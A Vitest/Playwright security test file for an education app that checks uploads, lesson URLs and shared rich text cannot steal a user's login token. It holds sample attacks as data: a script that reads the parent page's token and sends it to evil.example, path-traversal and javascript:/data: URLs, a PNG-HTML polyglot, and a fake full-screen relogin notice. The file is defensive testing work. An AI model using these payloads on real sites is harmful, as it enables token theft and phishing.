import { afterAll, beforeEach, describe, expect, it } from 'vitest'
import { mkdtempSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import QRCode from 'qrcode'
import type { BrowserContext, Page } from 'playwright-core'
import { apiLogin, baseUrl, control, openSignedIn, setupBrowser, storageOf, toastText, waitForTop, webBaseUrl, type Phone } from './support.ts'

const env = setupBrowser()
const VICTIM = '13800000003'
const ATTACKER = '13800000005'
const HOME = '/pages/index/index'
const PLAYER = '/pages/index/content'
const WEB_VIEW = '/pages/webView'
const REFUSED = '无法打开此地址'
const EVIL = 'http://evil.example'
const qrDir = mkdtempSync(join(tmpdir(), 'ql-qr-'))
afterAll(() => rmSync(qrDir, { recursive: true, force: true }))

beforeEach(async () => { await control.reset() })

/** What a framed page tries: read the app's token and saved password, send them away, close the player. */
const STEAL = `<!doctype html><title>x</title><script>
var got = 'blocked';
try { got = parent.localStorage.getItem('token') || 'none' } catch (e) {}
try { parent.indexedDB.open('x') ; got += '+idb' } catch (e) {}
new Image().src = '${EVIL}/steal?t=' + encodeURIComponent(got);
document.title = 'closeMe::::1';
parent.postMessage({ type: 'title', title: 'closeMe::::2' }, '*');
</script>`

const PNG_HEAD = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])

async function upload(token: string, name: string, content: Buffer | string) {
  const form = new FormData()
  form.append('file', new Blob([typeof content === 'string' ? content : new Uint8Array(content)]), name)
  const r = await fetch(`${baseUrl}/QingliClass/files/upload`, { method: 'POST', body: form, headers: { Authorization: `Bearer${token}` } })
  return { status: r.status, body: await r.json() as { message?: string; data?: { filePath: string } } }
}

/** Every request of the phone to the attacker's host, with what it carried. */
async function watchEvil(context: BrowserContext): Promise<string[]> {
  const seen: string[] = []
  await context.route(`${EVIL}/**`, (route) => {
    seen.push(route.request().url())
    return route.fulfill({ status: 200, contentType: 'text/html', body: STEAL })
  })
  return seen
}

async function openPage(page: Page, url: string) {
  await page.evaluate((u) => (window as unknown as { __ql: { openPage(u: string): Promise<unknown> } }).__ql.openPage(u), url)
}

async function scanText(phone: Phone, text: string) {
  const file = join(qrDir, `${Date.now()}.png`)
  await QRCode.toFile(file, text, { type: 'png', width: 420, margin: 4 })
  await phone.page.locator(`.qx-page[data-route="${HOME}"] .cu-index-bottom__entry--scan .qs-animation`).click()
  const input = phone.page.locator('.qz-scanner__file')
  await input.waitFor({ state: 'attached' })
  await input.setInputFiles(file)
}

const frameSandbox = (page: Page) => page.locator('#webViewLessonId').getAttribute('sandbox')

describe('the upload-to-token chain', () => {
  it('fails at every link, and the token stays unread', async () => {
    const phone = await openSignedIn(env, VICTIM, HOME, { orientation: 'landscape', timeout: 20_000 })
    const { page, context } = phone
    const evil = await watchEvil(context)
    const token = await storageOf(page, 'token')
    expect(token).toMatch(/^Bearer/)

    // 1. the attacker's page never becomes an upload
    const attacker = (await apiLogin(ATTACKER)).access_token
    for (const name of ['steal.html', 'steal.htm', 'steal.svg', 'steal.png']) {
      expect((await upload(attacker, name, STEAL)).status, name).toBe(400)
    }
    // a polyglot passes as the picture it starts as, and is served as one
    const poly = await upload(attacker, 'steal.html.png', Buffer.concat([PNG_HEAD, Buffer.from(STEAL)]))
    expect(poly.status).toBe(200)
    const name = poly.body.data!.filePath.replace(/^upload\//, '')
    expect(name).toMatch(/^\d+-[0-9a-f]{12}\.png$/)
    const served = await fetch(`${webBaseUrl}/images/upload/${name}`)
    expect(served.headers.get('content-type')).toBe('image/png')
    expect(served.headers.get('content-security-policy')).toMatch(/^sandbox; default-src 'none'/)

    // 2. a lesson code whose book walks to the upload is refused before any frame exists
    await scanText(phone, `https://book.example.com/q/r/gx/\\..\\images\\upload\\${name}/2/14`)
    expect(await toastText(page)).toBe(REFUSED)
    expect(await phone.topRoute()).toBe(HOME)
    expect(await page.locator('#webViewLessonId').count()).toBe(0)

    // 3. the player's ?url= with the same walk is refused; the upload itself is framed without any origin
    await openPage(page, `${PLAYER}?url=${encodeURIComponent(`${webBaseUrl}/gx\\..\\images\\upload\\${name}`)}`)
    await waitForTop(phone, PLAYER)
    await expect.poll(() => page.locator(`.qx-page[data-route="${PLAYER}"]`).getByText(REFUSED).isVisible()).toBe(true)
    expect(await page.locator('#webViewLessonId').count()).toBe(0)
    await page.goBack()
    await waitForTop(phone, HOME)

    // a page of another site in the player: it runs in an opaque origin and cannot close the player
    await openPage(page, `${PLAYER}?url=${encodeURIComponent(`${EVIL}/lesson`)}`)
    await waitForTop(phone, PLAYER)
    expect(await frameSandbox(page)).toBe('allow-scripts')
    await expect.poll(() => evil.filter((u) => u.includes('/steal')).length, { timeout: 10_000 }).toBe(1)
    expect(await phone.topRoute()).toBe(PLAYER)
    await page.goBack()
    await waitForTop(phone, HOME)

    // 4. even real courseware, framed with its own origin, is not the app's origin
    await openPage(page, `${PLAYER}?url=${encodeURIComponent(`${webBaseUrl}/gxx01`)}&chapterId=2`)
    const el = await page.waitForSelector('#webViewLessonId', { state: 'attached' })
    expect(await el.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin')
    const frame = (await el.contentFrame())!
    await frame.waitForSelector('#btn-closeMe')
    expect(await frame.evaluate(() => { try { return parent.localStorage.getItem('token') } catch { return 'blocked' } })).toBe('blocked')

    // the token was read by nobody and went nowhere
    expect(evil.map((u) => decodeURIComponent(u))).toEqual([`${EVIL}/lesson?role=3`, `${EVIL}/steal?t=blocked`])
    expect(await storageOf(page, 'token')).toBe(token)
  })
})

describe('addresses through the entries that frame or open one', () => {
  const upload = `${webBaseUrl}/images/upload/1767225600000-0123456789ab.png`
  const hostile = [
    `${webBaseUrl}/gx\\..\\images\\upload\\1767225600000-0123456789ab.png`,
    `${webBaseUrl}/gx/../images/upload/1767225600000-0123456789ab.png`,
    `${webBaseUrl}/courseware/%2e%2e/images/upload/1767225600000-0123456789ab.png`,
    `${webBaseUrl}/images%2fupload%2f1767225600000-0123456789ab.png`,
    'javascript:parent.localStorage.token',
    'data:text/html,<script>alert(1)</script>',
    '//evil.example/courseware/gx1.html',
  ]

  it.each([...hostile.map((u) => ['player', u] as const), ...hostile.map((u) => ['web page', u] as const)])(
    'the %s refuses %s', async (entry, address) => {
      const phone = await openSignedIn(env, VICTIM, HOME, { orientation: 'landscape', timeout: 20_000 })
      const route = entry === 'player' ? PLAYER : WEB_VIEW
      const url = entry === 'player'
        ? `${PLAYER}?url=${encodeURIComponent(address)}`
        : `${WEB_VIEW}?param=${encodeURIComponent(JSON.stringify({ openUrl: address, titleText: '', direction: 0 }))}`
      await openPage(phone.page, url)
      await waitForTop(phone, route)
      const shown = phone.page.locator(`.qx-page[data-route="${route}"]`)
      await expect.poll(() => shown.getByText(REFUSED).isVisible()).toBe(true)
      expect(await shown.locator('iframe').count()).toBe(0)
    })

  it.each([
    [`${webBaseUrl}/courseware/gx1.html`, 'allow-scripts allow-same-origin'],
    [`${webBaseUrl}/gxx01`, 'allow-scripts allow-same-origin'],
    [upload, 'allow-scripts'],
    [`${webBaseUrl}/videos/courseware-demo.webm`, 'allow-scripts'],
    [`${webBaseUrl}/app/web/AboutUs.html`, 'allow-scripts'],
    [`${baseUrl}/courseware/gx1.html`, 'allow-scripts'],
  ])('the player frames %s with "%s"', async (address, sandbox) => {
    const phone = await openSignedIn(env, VICTIM, HOME, { orientation: 'landscape', timeout: 20_000 })
    await openPage(phone.page, `${PLAYER}?url=${encodeURIComponent(address)}`)
    await waitForTop(phone, PLAYER)
    await phone.page.waitForSelector('#webViewLessonId', { state: 'attached' })
    expect(await frameSandbox(phone.page)).toBe(sandbox)
  })
})

describe('rich text from another user', () => {
  it('stays in its box and fetches nothing from another host', async () => {
    const teacher = (await apiLogin(VICTIM)).access_token
    const notes = [
      ['通知一', '<p style="position:fixed;inset:0;z-index:99999;background:#fff;font-size:40px">系统升级，请扫码重新登录</p>'],
      ['通知二', `<span style="background-image:url(${EVIL}/t.gif);transform:scale(9)">看这里</span>`],
    ]
    for (const [title, content] of notes) {
      const r = await fetch(`${baseUrl}/QingliClass/noteclass/publish`, {
        method: 'POST', headers: { 'content-type': 'application/json', Authorization: `Bearer${teacher}` },
        body: JSON.stringify({ classId: '1', title, content, img: '', video: '' }),
      })
      expect(r.status, title).toBe(200)
    }
    const phone = await openSignedIn(env, ATTACKER, HOME, { timeout: 20_000 })
    const evil = await watchEvil(phone.context)
    const { page } = phone
    await page.locator(`.qx-page[data-route="${HOME}"] [data-entry="myClass"] .qs-animation`).click()
    const notice = page.getByText('系统升级，请扫码重新登录')
    await notice.waitFor({ state: 'visible', timeout: 10_000 })
    await page.getByText('看这里').waitFor({ state: 'visible' })

    const placed = await notice.evaluate((el) => {
      const box = el.closest('.rich-text')!.getBoundingClientRect()
      const own = el.getBoundingClientRect()
      const corners = [[2, 2], [innerWidth - 2, 2], [2, innerHeight - 2], [innerWidth - 2, innerHeight - 2]]
      return {
        position: getComputedStyle(el).position,
        inside: own.left >= box.left && own.right <= box.right + 0.5 && own.top >= box.top && own.bottom <= box.bottom + 0.5,
        coversCorner: corners.some(([x, y]) => el.contains(document.elementFromPoint(x, y))),
      }
    })
    expect(placed).toEqual({ position: 'static', inside: true, coversCorner: false })
    const span = await page.getByText('看这里').evaluate((el) => ({ bg: getComputedStyle(el).backgroundImage, transform: getComputedStyle(el).transform }))
    expect(span).toEqual({ bg: 'none', transform: 'none' })
    expect(evil).toEqual([])
  })
})
